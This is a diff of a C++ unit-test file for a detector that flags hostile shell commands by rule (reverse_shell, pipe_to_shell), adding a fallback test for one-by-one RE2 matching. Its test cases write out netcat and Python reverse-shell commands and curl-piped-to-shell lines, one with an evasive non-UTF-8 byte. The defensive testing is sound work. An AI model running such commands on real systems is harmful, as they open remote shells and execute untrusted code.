@@ -36,12 +36,14 @@ TEST(Behavior, TableCompilesEveryRule) {
   EXPECT_EQ(m[0], (Behavior{"reverse_shell", "Shell inversa", "T1059.004", "critical", true, 0}));
 }
 
+struct commandCase {
+  std::string command;
+  std::vector<std::string> rules;
+};
+
 // For each pattern a true hit and a near miss; commands match case-insensitively.
-TEST(Behavior, CommandPatterns) {
-  struct Case {
-    std::string command;
-    std::vector<std::string> rules;
-  } cases[] = {
+std::vector<commandCase> commandCases() {
+  return {
       {"nc -e /bin/sh 203.0.113.1 4444", {"reverse_shell"}},
       {"nc -l 4444", {}},
       {"python3 -c 'import socket,os;s=socket.socket();os.dup2(s.fileno(),0)'", {"reverse_shell"}},
@@ -93,8 +95,25 @@ TEST(Behavior, CommandPatterns) {
       // Matches come in table order, not in the order of the text.
       {"curl x | sh; nc -e /bin/sh 10.1.1.1 4444", {"reverse_shell", "pipe_to_shell"}},
       {"", {}},
+      {"nc 203.0.113.1 4444 \xff -e /bin/sh", {"reverse_shell"}},
   };
-  for (const auto& c : cases) EXPECT_THAT(commandRules(c.command), ElementsAreArray(c.rules)) << c.command;
+}
+
+TEST(Behavior, CommandPatterns) {
+  for (const auto& c : commandCases()) EXPECT_THAT(commandRules(c.command), ElementsAreArray(c.rules)) << c.command;
+}
+
+// When RE2 has too little memory for the set of patterns, each pattern runs
+// by itself, with the same matches.
+TEST(Behavior, PatternsRunOneByOneWithoutTheSet) {
+  for (const auto& c : commandCases()) {
+    bool setCompiled = true;
+    EXPECT_THAT(commandRuleIDs(c.command, 64 * 1024, setCompiled), ElementsAreArray(c.rules)) << c.command;
+    EXPECT_FALSE(setCompiled);
+  }
+  bool setCompiled = false;
+  EXPECT_THAT(commandRuleIDs("curl -s x | sudo bash", 8 << 20, setCompiled), ElementsAre("pipe_to_shell"));
+  EXPECT_TRUE(setCompiled);
 }
 
 // A byte that is not UTF-8 (a cut argument, a hostile one) cannot hide the
